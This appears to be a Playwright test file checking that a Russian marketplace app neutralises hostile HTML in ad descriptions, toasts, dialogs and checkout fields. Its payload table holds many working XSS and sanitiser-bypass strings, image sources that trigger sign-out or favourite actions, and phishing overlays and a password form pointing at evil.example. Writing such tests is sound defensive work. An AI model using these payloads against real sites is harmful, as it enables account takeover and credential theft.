import type { Locator, Page } from '@playwright/test'
import { test, expect, BUYER, callRoot, content, failedLoad, openInApp, pullToRefresh, type RunningService, signInByApi, store, waitStarted, settled } from '../support'

/**
 * Hostile markup from the service or from users, pushed through every place
 * that shows such markup to a signed-in viewer. A payload that ran would set
 * `window.__resilRan`; it must stay unset, nothing that can run or lead away
 * may remain in the inserted markup, no address the markup names with
 * "resil" may be requested (pictures and media are fetched for every viewer,
 * with the viewer's cookies, without a tap), no layout class, id or data
 * attribute of the app's may take effect, and the plain formatting and the
 * allowed video players still show.
 */

const FLAG = '__resilRan'
const run = (tag: string) => `window.${FLAG}='${tag}'`

/** [name, markup]; each markup would set the flag if it ran, most of them without any tap. */
const HOSTILE: Array<[string, string]> = [
  ['a script tag', `<script>${run('script')}</script>`],
  ['a broken picture with onerror', `<img src="/up/none.png" onerror="${run('img')}">`],
  ['an unquoted, unclosed handler', `<img src=/up/none.png onerror=${run('unquoted')} <b>жирный`],
  ['a details element that opens by itself', `<details open ontoggle="${run('details')}"><summary>Подробнее</summary>текст</details>`],
  ['an autofocus field', `<input autofocus onfocus="${run('focus')}" value="поле">`],
  ['a javascript: link', `<a href="javascript:${run('link')}">Подробнее</a>`],
  ['a javascript: link hidden by a tab and entities', `<a href="jav&#x09;ascript&colon;${run('entity')}">ссылка</a>`],
  ['a data: link', `<a href="data:text/html,&lt;script&gt;opener.${FLAG}='data'&lt;/script&gt;" target="_blank">открыть</a>`],
  ['a link with a click handler', `<a href="/goods" onclick="${run('click')};return false">в раздел</a>`],
  ['an SVG that loads', `<svg onload="${run('svg')}" width="10" height="10"><circle r="4"/></svg>`],
  ['a script inside SVG', `<svg><script>${run('svg script')}</script></svg>`],
  ['an SVG link to javascript:', `<svg width="60" height="20"><a xlink:href="javascript:${run('svg link')}" href="javascript:${run('svg link')}"><text x="0" y="15">жми</text></a></svg>`],
  ['an SVG animation that sets a link', `<svg width="60" height="20"><a><animate attributeName="href" values="javascript:${run('animate')}"/><text x="0" y="15">жми</text></a></svg>`],
  ['MathML that turns into markup', `<math><mtext><table><mglyph><style><img src=/up/none.png onerror="${run('mathml')}">`],
  ['a noscript title that closes early', `<noscript><p title="</noscript><img src=/up/none.png onerror=${run('noscript')}>"></p></noscript>`],
  ['a frame of its own document', `<iframe srcdoc="<script>parent.${FLAG}='srcdoc'</script>"></iframe>`],
  ['a frame from a host that is not allowed', '<iframe src="https://evil.example/embed/1" id="evil-frame"></iframe>'],
  ['a frame with a javascript: source', `<iframe src="javascript:parent.${FLAG}='frame src'"></iframe>`],
  ['an object and an embed', `<object data="javascript:${run('object')}"></object><embed src="javascript:${run('embed')}">`],
  ['a form that posts to javascript:', `<form action="javascript:${run('form')}"><button id="hostile-submit">Отправить</button></form>`],
  ['a style sheet that hides the app', '<style>#ruvo-main, body { display: none !important }</style>'],
  ['a link that covers the whole screen', '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:99999;background:#fff">Войдите снова</a>'],
  ['a form that asks for the password', '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Пароль"><button>Войти</button></form>'],
  ['a style that reaches out', `<style>@import url("javascript:${run('style')}");</style><p style="background:url('javascript:${run('inline style')}')">фон</p>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${run('meta')}">`],
  ['nested broken script tags', `<<script>script>${run('nested')}<</script>/script><scr<script>ipt>${run('split')}</scr</script>ipt>`],
  ['a comment that ends inside an attribute', `<!--<img src="--><img src=/up/none.png onerror=${run('comment')}//">`],
  // Addresses that act when fetched ("{host}" is the service's host and port).
  ['a picture that follows a seller', '<img src="/api/subscriptions/105/sub?resil" alt="">'],
  ['a picture that toggles a favourite', '<img src="/api/favorites/edit/639/1417?resil" alt="">'],
  ['a picture that signs the viewer out', '<img src="/api/signout?resil" alt="">'],
  ['a picture at a full address of the service', '<img src="http://{host}/api/signout?resil" alt="">'],
  ['a protocol-relative picture of the service', '<img src="//{host}/api/signout?resil" alt="">'],
  ['a picture that climbs out of the uploads', '<img src="/up/../api/signout?resil" alt="">'],
  ['a picture that climbs out by escapes', '<img src="up/%2e%2e/api/signout?resil" alt=""><img src="/up/%2E%2E/%2e%2e/api/signout?resil" alt="">'],
  ['a picture that climbs out by backslashes', '<img src="/up\\..\\api/signout?resil" alt="">'],
  ['a picture of the app itself', '<img src="/goods?resil" alt=""><img src="/img/logo.svg?resil" alt="">'],
  ['a candidate list that hides a call', '<img src="/up/none.png" srcset="/api/signout?resil 1x, /up/none.png 2x" alt="">'],
  ['a picture set whose source calls', '<picture><source srcset="/api/signout?resil"><img src="/up/none.png" alt=""></picture>'],
  ['a video whose poster and source call', '<video autoplay muted poster="/api/signout?resil"><source src="/api/subscriptions/105/sub?resil"></video>'],
  ['an audio that calls by itself', '<audio autoplay src="/api/signout?resil"></audio>'],
  ['a caption track that calls', '<video><track default kind="captions" src="/api/signout?resil"></video>'],
  ['old table backgrounds that call', '<table background="/api/signout?resil"><tr><td background="/api/favorites/edit/639/1417?resil">ячейка</td></tr></table>'],
  ['remote media that plays by itself', '<video autoplay muted loop src="https://media.example/clip.mp4?case"></video><audio autoplay src="https://media.example/a.mp3"></audio>'],
  ['a data: picture', `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${run('data img')}'/&gt;" alt="">`],
  ['a blob: picture', '<img src="blob:http://{host}/0b6c2d4e-resil" alt="">'],
  // Layout taken over by the app's own classes, ids and data attributes.
  [
    'a screen-covering link by the layout classes',
    '<a class="fixed-top h-100 w-100 card bg-white z-3" href="https://evil.example/login">Войдите снова</a>',
  ],
  ['a cover by position utilities', '<div class="position-fixed top-0 start-0 w-100 h-100 modal-backdrop show"><a href="https://evil.example/">Продолжить</a></div>'],
  ['an element that takes the app\'s id', '<div id="ruvo-main" class="ruvo-align-center">по центру</div>'],
  ['a link that opens the sign-in dialog by data attributes', '<a href="#" data-bs-toggle="modal" data-bs-target="#modalAuth">подробнее</a>'],
  ['a link that opens a side panel by data attributes', '<a href="#" data-bs-toggle="offcanvas" data-bs-target="#ruvo-menu" data-test="description">меню</a>'],
]

const ALLOWED_PLAYER = 'https://rutube.ru/play/embed/d4e5f60718293a4b5c6d7e8f90a1b2c3'

interface Place {
  name: string
  /** Opens the screen once. */
  open(page: Page): Promise<void>
  /**
   * Puts the markup where it lands and shows it again; yields the region that shows it once it
   * holds this case (`n` tells it from the case before).
   */
  show(page: Page, service: RunningService, markup: string, n: number): Promise<Locator>
  /** Whether the plain formatting stays (places that keep only text or players say no). */
  keepsFormatting: boolean
  /** Whether an allowed video player is expected beside the payload. */
  player?: boolean
  /** The dialog that holds the region itself (no other dialog may open). */
  ownDialog?: string
  /** The side panel the dialog was opened from, which stays open beneath it. */
  ownPanel?: string
  /** The whole table's time limit in ms, for places that take several steps to reach (120 s unless given). */
  timeout?: number
}

const AD_ID = 639
const AD_PATH = '/plants/plant_care/bouquets/goods/639'

async function started(page: Page): Promise<void> {
  await signInByApi(page, BUYER)
  await page.goto('/')
  await waitStarted(page)
}

/** Back on the screen (a tap in the case before may have left it), built anew with the new markup. */
async function reshow(page: Page, path: string): Promise<void> {
  if (new URL(page.url()).pathname !== path) await openInApp(page, path)
  await pullToRefresh(page)
}

/** Sound formatting, told apart per case. */
const kept = (n: number) => `<p><b>Кастрюля</b> почти <i>новая</i>, случай ${n}.</p>`
const player = (n: number) => `${ALLOWED_PLAYER}?case=${n}`

const PLACES: Place[] = [
  {
    name: 'a toast',
    keepsFormatting: true,
    open: started,
    async show(page, _service, markup, n) {
      await store(page, 'user', 'addNotification', { type: 'danger', text: kept(n) + markup })
      const region = page.locator('.ruvo-toast-text').first()
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  {
    name: 'an ad description',
    keepsFormatting: true,
    async open(page) {
      await started(page)
      await openInApp(page, AD_PATH)
    },
    async show(page, service, markup, n) {
      service.db.goods.get(AD_ID)!.description = kept(n) + markup
      await reshow(page, AD_PATH)
      const region = content(page).locator('[data-test=description]')
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  {
    name: 'a video embed',
    keepsFormatting: false,
    player: true,
    async open(page) {
      await started(page)
      await openInApp(page, AD_PATH)
    },
    async show(page, service, markup, n) {
      service.db.goods.get(AD_ID)!.videoFrame = markup + `<iframe src="${player(n)}" width="560" height="315" allowfullscreen></iframe>`
      await reshow(page, AD_PATH)
      const region = content(page).locator('[data-test=video]')
      await expect(region.locator('iframe')).toHaveAttribute('src', player(n))
      return region
    },
  },
  {
    name: 'the password-recovery dialog',
    keepsFormatting: true,
    ownDialog: '#modalRecovery',
    async open(page) {
      // The dialog opens afresh for every case: without its fades.
      await page.emulateMedia({ reducedMotion: 'reduce' })
      await started(page)
    },
    async show(page, _service, markup, n) {
      await page.unroute('**/api/email/forgot/password')
      await page.route('**/api/email/forgot/password', (r) =>
        r.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(kept(n) + markup) }),
      )
      const dialog = page.locator('#modalRecovery')
      if (await dialog.count()) {
        await dialog.getByRole('button', { name: 'Закрыть' }).click()
        await expect(dialog).toHaveCount(0)
      }
      if (new URL(page.url()).pathname !== '/auth') await openInApp(page, '/auth')
      await content(page).getByRole('link', { name: 'Забыли пароль?' }).click()
      await dialog.getByPlaceholder('Email').fill(BUYER.email)
      await dialog.getByRole('button', { name: 'Сбросить текущий пароль' }).click()
      const region = dialog.locator('[data-test=recovery-text]')
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  ...(['a ban text', 'a rule name'] as const).map(
    (what): Place => ({
      name: `${what} in the reason dialog of an own held ad`,
      keepsFormatting: true,
      ownDialog: '.manageReasonModal',
      async open(page) {
        await page.emulateMedia({ reducedMotion: 'reduce' })
        await started(page)
      },
      async show(page, service, markup, n) {
        const ad = [...service.db.goods.values()].find((g) => g.user_id === 101 && g.treatment === 1 && g.block === 0)!
        ad.textBan = what === 'a ban text' ? 'Заблокировано.{$ban}' + kept(n) + markup : 'Заблокировано.{$ban}'
        ad.regulations = { arr: [1], version: 1 }
        const name = what === 'a rule name' ? kept(n) + markup : `Правило, случай ${n}`
        await page.unroute('**/api/articles/v2/regulations/list/moderation')
        await page.route('**/api/articles/v2/regulations/list/moderation', (r) =>
          r.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ err: false, rows: [{ id: 1, name, edit: 1 }] }) }),
        )
        const open = page.locator('.manageReasonModal.show')
        if (await open.count()) {
          await page.keyboard.press('Escape')
          await expect(open).toHaveCount(0)
        }
        await reshow(page, '/user/101')
        await content(page).getByRole('tab', { name: /^Ждут действий/ }).click()
        await content(page).getByRole('button', { name: 'Узнать причину' }).click()
        const region = page.locator('.manageReasonModal.show .textBan')
        await expect(region).toContainText(`случай ${n}`)
        return region
      },
    }),
  ),
  {
    name: 'the e-mail change notice',
    keepsFormatting: true,
    ownDialog: '#changeEmail',
    ownPanel: '#settingsMenu',
    async open(page) {
      await page.emulateMedia({ reducedMotion: 'reduce' })
      await started(page)
      await openInApp(page, '/user/settings')
    },
    async show(page, _service, markup, n) {
      await page.unroute('**/api/user/email')
      await page.route('**/api/user/email', (r) =>
        r.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ err: false, text: kept(n) + markup }) }),
      )
      // The notice stays as long as the section: the page is built anew for every case.
      await reshow(page, '/user/settings')
      await content(page).locator('[data-test=settings-email]').click()
      const panel = page.locator('#settingsMenu')
      await expect(panel).toHaveClass(/(^| )show( |$)/)
      await panel.getByRole('button', { name: 'Изменить' }).click()
      const dialog = page.locator('#changeEmail')
      await dialog.getByLabel('Введите новый e-mail').fill('new@example.ru')
      await dialog.getByRole('button', { name: 'Изменить' }).click()
      const region = dialog.locator('[data-test=email-notice]')
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  {
    name: 'a shop text on its card',
    keepsFormatting: false,
    open: started,
    async show(page, service, markup, n) {
      for (const shop of service.db.shops.values()) shop.description = `<p>Магазин у дома, случай ${n}.</p>` + markup
      await reshow(page, '/')
      const region = content(page).locator('.ruvoIndexLastShops .shopCardDescription').first()
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  // Giveaways: the description is formatted markup, the name plain text.
  {
    name: 'a giveaway description on its page',
    keepsFormatting: true,
    async open(page) {
      await started(page)
      await openInApp(page, '/draw/1')
    },
    async show(page, service, markup, n) {
      service.db.draws[0].info = kept(n) + markup
      // A tap in the case before may have left the page.
      if (new URL(page.url()).pathname !== '/draw/1') await openInApp(page, '/draw/1')
      await store(page, 'user', 'loadDraw')
      const region = content(page).locator('[data-test=draw-info]')
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  {
    name: 'a giveaway name and notice on the gift codes page',
    keepsFormatting: false,
    async open(page) {
      await started(page)
      await openInApp(page, '/user/draw')
    },
    async show(page, service, markup, n) {
      service.db.draws[0].name = `Розыгрыш, случай ${n} ` + markup
      service.db.draws[0].notification = markup
      await reshow(page, '/user/draw')
      const region = content(page).locator('[data-test=user-draw] .drawName').first()
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  ...(['the point address of its summary', "the seller's particulars of its offer"] as const).map(
    (what): Place => ({
      name: `the checkout: ${what}`,
      keepsFormatting: false,
      ownDialog: '#modalDelivery',
      timeout: 400_000,
      open: async (page) => {
        await page.addInitScript(() => ((window as unknown as { __ruvoFakeMap: boolean }).__ruvoFakeMap = true))
        await started(page)
      },
      async show(page, service, markup, n) {
        const text = `Москва, случай ${n}.` + markup
        service.db.savedPoints.set(101, [{ id: 6002, delivery_point: 'MSK7', address: text, country_code: 'RU', regions_code: 81, city_code: 44 }])
        service.db.offers.get(2)!.address = text
        await callRoot(page, '$_main_closeModalDelivery')
        await expect(page.locator('#modalDelivery')).toHaveCount(0)
        await callRoot(page, '$_main_showModalDelivery', { idGood: service.db.checkoutGoods.discounted, template: 'goods', idShop: 2 })
        const checkout = page.locator('#modalDelivery')
        await checkout.getByRole('radio', { name: /^Посылка склад-склад/ }).click()
        await checkout.getByRole('button', { name: 'Оплатить', exact: true }).click()
        if (what === 'the point address of its summary') {
          const region = checkout.locator('.ruvo-summary dd').nth(1)
          await expect(region).toContainText(`случай ${n}`)
          return region
        }
        await checkout.getByRole('button', { name: 'договором оферты.' }).click()
        const region = checkout.locator('[data-test="offer-preamble"]')
        await expect(region).toContainText(`случай ${n}`)
        return region
      },
    }),
  ),
]

/**
 * Nothing in the region may run code, lead to a script address, load from the app's own host
 * outside the service's picture places, play by itself or take the app's layout.
 */
async function inertMarkup(region: Locator): Promise<void> {
  const found = await region.evaluate((root) => {
    const bad: string[] = []
    const places = ['up/', 'thumbs/', 'static/'].map((p) => location.origin + '/' + p)
    const loads = (address: string) => {
      const url = new URL(address, document.baseURI)
      return url.host !== location.host || places.some((p) => url.href.startsWith(p))
    }
    for (const el of Array.from(root.querySelectorAll('*'))) {
      const tag = el.localName
      for (const name of ['src', 'poster', 'background']) {
        const value = el.getAttribute(name)
        if (value !== null && tag !== 'iframe' && !loads(value)) bad.push(tag + '[' + name + '=' + value + ']')
      }
      for (const candidate of (el.getAttribute('srcset') ?? '').split(',').filter((c) => c.trim())) {
        if (!loads(candidate.trim().split(/\s+/)[0])) bad.push(tag + '[srcset=' + candidate + ']')
      }
      if (el.hasAttribute('autoplay')) bad.push(tag + '[autoplay]')
      if (el.id) bad.push(tag + '#' + el.id)
      for (const name of el.getAttributeNames()) if (name.startsWith('data-')) bad.push(tag + '[' + name + ']')
      for (const name of Array.from(el.classList)) if (!name.startsWith('ruvo-align-')) bad.push(tag + '.' + name)
      const position = getComputedStyle(el).position
      if (position === 'fixed' || position === 'sticky') bad.push(tag + ' ' + position)
      if (['script', 'object', 'embed', 'form', 'input', 'button', 'meta', 'style', 'base', 'link', 'animate', 'set', 'math'].includes(tag)) bad.push(tag)
      if (tag === 'iframe' && !/^https:\/\/rutube\.ru\//.test(el.getAttribute('src') ?? '')) bad.push('iframe ' + el.getAttribute('src'))
      for (const a of Array.from(el.attributes)) {
        if (/^on/i.test(a.name) || a.name === 'srcdoc' || a.name === 'style') bad.push(tag + '[' + a.name + ']')
        const value = a.value.replace(/[\s\p{Cc}]/gu, '')
        if (/(javascript|vbscript):/i.test(value) || /^data:/i.test(value)) bad.push(tag + '[' + a.name + '=' + a.value + ']')
      }
    }
    return bad
  })
  expect(found).toEqual([])
}

test.describe('hostile markup', () => {
  // Several cases hold a picture that is not there; its onerror must never run.
  test.use({ expectedConsoleErrors: [failedLoad(/^\/up\/none\.png$/)] })

  test.beforeEach(async ({ context }) => {
    // Nothing leaves the machine: any other host answers with an empty page.
    await context.route(/^https?:\/\/(?!127\.0\.0\.1[:/])/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><title>player</title>' }))
  })

  // One screen per place; the table runs through it case by case.
  for (const place of PLACES) {
    test(`in ${place.name}, none runs and the sound part still shows`, async ({ page, service }) => {
      test.setTimeout(place.timeout ?? 120_000)
      const host = new URL(service.url).host
      const called: string[] = []
      page.on('request', (request) => {
        if (request.url().includes('resil')) called.push(request.url())
      })
      const buyer = service.db.users.get(101)!
      const favourites = JSON.stringify(buyer.favorites)
      const following = JSON.stringify(service.db.subscriptions.get(105) ?? [])
      await place.open(page)
      for (const [i, [what, markup]] of HOSTILE.entries()) {
        await test.step(what, async () => {
          const region = await place.show(page, service, markup.replaceAll('{host}', host), i + 1)
          await expect(region).toBeVisible()
          if (place.keepsFormatting) await expect(region.locator('b', { hasText: 'Кастрюля' })).toHaveCount(1)
          if (place.player) await expect(region.locator('iframe')).toHaveCount(1)
          await inertMarkup(region)

          // Taps on whatever links and buttons are left, then a moment for late handlers.
          // (Links to other sites are plain links: they are not followed here.)
          for (const target of await region.locator('a:not([href^="http"]), button, summary, text').all()) {
            await target.click({ force: true, noWaitAfter: true, timeout: 1000 }).catch(() => undefined)
          }
          await settled(page)
          expect(await page.evaluate((flag) => (window as unknown as Record<string, unknown>)[flag], FLAG)).toBeUndefined()
          await expect(page.locator('#ruvo-main')).toBeVisible()
          const panels = place.ownPanel ? `.offcanvas.show:not(${place.ownPanel})` : '.offcanvas.show'
          const dialogs = place.ownDialog ? `.modal.show:not(${place.ownDialog}), ${panels}` : `.modal.show, ${panels}`
          await expect(page.locator(dialogs)).toHaveCount(0)
          expect(called).toEqual([])
        })
      }
      // What the calls would have done: the viewer is still signed in, follows and keeps what she did.
      expect(await store(page, 'user', 'getAuth')).toBe(true)
      expect(JSON.stringify(buyer.favorites)).toBe(favourites)
      expect(JSON.stringify(service.db.subscriptions.get(105) ?? [])).toBe(following)
    })
  }
})
